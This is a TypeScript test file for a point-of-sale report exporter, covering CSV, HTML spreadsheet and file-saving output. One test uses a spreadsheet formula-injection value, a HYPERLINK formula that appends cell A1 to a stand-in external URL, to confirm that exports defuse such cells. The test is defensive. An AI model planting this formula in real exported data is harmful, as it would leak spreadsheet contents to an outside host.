import { afterEach, describe, expect, it, vi } from "vitest";
import type { BusinessReport } from "./answers.ts";
import { csvBytes, csvText } from "./csvFile.ts";
import { exportColumns, exportFileName, exportRows } from "./exportRows.ts";
import { initialReportView } from "./reportView.ts";
import { saveReportFile } from "./saveFile.ts";
import { spreadsheetHtml } from "./spreadsheetFile.ts";

const report: BusinessReport = {
  summary: {
    revenue: 5415.97,
    cogs: 3700,
    gross_profit: 1715.97,
    expenses: 42000,
    estimated_result: -40284.03,
    sales_count: 3,
  },
  products: [{ name: 'Café "Molido"', units: 3, revenue: 4500, cost: 3000, gross_profit: 1500 }],
  payments: [
    { method: "credit_card", count: 2, amount: 3570.5, refunded: 1190, net: 2380.5 },
    { method: "cheque", count: 1, amount: 10, refunded: 0, net: 10 },
  ],
  cash_rounding: 0,
  inventory: [
    {
      code: "T-1",
      name: "Té <verde> & menta",
      quantity: 0.25,
      minimum_stock: 12,
      status: "Stock bajo",
      value: 1234.5,
    },
  ],
};

describe("exportRows", () => {
  it("keys each tab's rows by its column names, in column order, numbers as numbers", () => {
    for (const tab of ["products", "payments", "inventory"] as const) {
      for (const row of exportRows(report, tab))
        expect(Object.keys(row)).toEqual(exportColumns[tab]);
    }
    expect(exportRows(report, "payments")).toEqual([
      {
        "Medio de pago": "Tarjeta de crédito",
        Operaciones: 2,
        Total: 3570.5,
        Devoluciones: 1190,
        Neto: 2380.5,
      },
      // A code outside the five goes out as the code itself.
      { "Medio de pago": "cheque", Operaciones: 1, Total: 10, Devoluciones: 0, Neto: 10 },
    ]);
    expect(exportRows(null, "products")).toEqual([]);
  });

  it("names the file after the tab and the period", () => {
    expect(exportFileName("products", { from: "2026-08-01", to: "2026-08-31" }, "pdf")).toBe(
      "reporte-products-2026-08-01-2026-08-31.pdf",
    );
  });
});

describe("csv", () => {
  it("quotes every field, doubles inner quotes, CR LF between lines and none at the end", () => {
    const text = csvText(exportColumns.products, exportRows(report, "products"));
    expect(text).toBe(
      '\uFEFF"Producto";"Unidades";"Ingresos";"Costo";"Ganancia bruta"\r\n' +
        '"Café ""Molido""";"3";"4500";"3000";"1500"',
    );
    // UTF-8 with the byte order mark first.
    expect([
      ...csvBytes(exportColumns.products, exportRows(report, "products")).slice(0, 3),
    ]).toEqual([0xef, 0xbb, 0xbf]);
  });

  it("writes numbers in their shortest form and absent values empty; no rows is no bytes", () => {
    expect(csvText(exportColumns.inventory, exportRows(report, "inventory")).split("\r\n")[1]).toBe(
      '"T-1";"Té <verde> & menta";"0.25";"12";"Stock bajo";"1234.5"',
    );
    expect(csvText(["A", "B"], [{ A: null }])).toBe('\uFEFF"A";"B"\r\n"";""');
    expect(csvBytes(exportColumns.payments, []).length).toBe(0);
  });
});

describe("cells a spreadsheet would run", () => {
  const risky: BusinessReport = {
    ...report,
    products: [
      {
        name: '=HYPERLINK("http://x.example/?"&A1,"Café")',
        units: -2,
        revenue: -4500,
        cost: 0,
        gross_profit: -4500,
      },
    ],
    inventory: [
      { code: "+56", name: "@Té", quantity: -1.5, minimum_stock: 0, status: "-", value: -10 },
    ],
  };

  it("get a leading apostrophe in the CSV and the spreadsheet; negative amounts stay numbers", () => {
    expect(csvText(exportColumns.products, exportRows(risky, "products")).split("\r\n")[1]).toBe(
      `"'=HYPERLINK(""http://x.example/?""&A1,""Café"")";"-2";"-4500";"0";"-4500"`,
    );
    expect(spreadsheetHtml("K", exportColumns.inventory, exportRows(risky, "inventory"))).toContain(
      "<tr><td>'+56</td><td>'@Té</td><td>-1.5</td><td>0</td><td>'-</td><td>-10</td></tr>",
    );
  });
});

describe("spreadsheet", () => {
  it("is one line of HTML with the title and the escaped cells", () => {
    const html = spreadsheetHtml(
      "Kiosko <Uno> & Cía",
      exportColumns.inventory,
      exportRows(report, "inventory"),
    );
    expect(html).toBe(
      '<!DOCTYPE html><html><head><meta charset="utf-8"></head><body>' +
        "<h1>Reporte Kiosko &lt;Uno&gt; &amp; Cía</h1>" +
        '<table border="1"><thead><tr><th>Código</th><th>Producto</th><th>Stock</th><th>Mínimo</th>' +
        "<th>Estado</th><th>Valor inventario</th></tr></thead><tbody><tr><td>T-1</td>" +
        "<td>Té &lt;verde&gt; &amp; menta</td><td>0.25</td><td>12</td><td>Stock bajo</td><td>1234.5</td>" +
        "</tr></tbody></table></body></html>",
    );
  });

  it("has a head row without cells and no body rows when the tab is empty", () => {
    expect(spreadsheetHtml("K", exportColumns.payments, [])).toContain(
      '<table border="1"><thead><tr></tr></thead><tbody></tbody></table>',
    );
  });
});

describe("initialReportView", () => {
  const now = new Date(2026, 7, 17, 10);
  it.each([
    ["", { branchId: null, from: "2026-08-01", to: "2026-08-17", tab: "products" }],
    [
      "?branch=b-1&from=2026-01-01&to=2026-01-31&tab=inventory",
      { branchId: "b-1", from: "2026-01-01", to: "2026-01-31", tab: "inventory" },
    ],
    [
      "?from=ayer&tab=ventas",
      { branchId: null, from: "2026-08-01", to: "2026-08-17", tab: "products" },
    ],
  ])("%s", (query, expected) => {
    expect(initialReportView(new URLSearchParams(query), now)).toEqual(expected);
  });
});

describe("saveReportFile", () => {
  afterEach(() => {
    delete window.__TENDALIA_HOST__;
    vi.restoreAllMocks();
  });

  it("asks the host with the name and the bytes as a list of numbers", async () => {
    const invoke = vi.fn().mockResolvedValue(true);
    window.__TENDALIA_HOST__ = { invoke };
    const click = vi.spyOn(HTMLAnchorElement.prototype, "click");
    await saveReportFile("reporte.csv", new Uint8Array([239, 187, 191, 65]), "text/csv");
    expect(invoke).toHaveBeenCalledWith(
      "save_report_file",
      { suggestedName: "reporte.csv", bytes: [239, 187, 191, 65] },
      undefined,
    );
    expect(click).not.toHaveBeenCalled();
  });

  it.each([
    ["outside the host", undefined],
    [
      "when the host fails to write",
      { invoke: vi.fn().mockRejectedValue(new Error("disco lleno")) },
    ],
  ])("downloads the bytes instead %s", async (_, host) => {
    if (host) window.__TENDALIA_HOST__ = host;
    URL.createObjectURL ??= () => "";
    URL.revokeObjectURL ??= () => undefined;
    const created = vi.spyOn(URL, "createObjectURL").mockReturnValue("blob:reporte");
    const revoked = vi.spyOn(URL, "revokeObjectURL").mockImplementation(() => undefined);
    let downloaded = "";
    vi.spyOn(HTMLAnchorElement.prototype, "click").mockImplementation(function (
      this: HTMLAnchorElement,
    ) {
      downloaded = `${this.download} ${this.href}`;
    });
    await saveReportFile("reporte.pdf", new Uint8Array([1]), "application/pdf");
    expect((created.mock.calls[0]?.[0] as Blob).type).toBe("application/pdf");
    expect(downloaded).toBe("reporte.pdf blob:reporte");
    expect(revoked).toHaveBeenCalledWith("blob:reporte");
  });
});
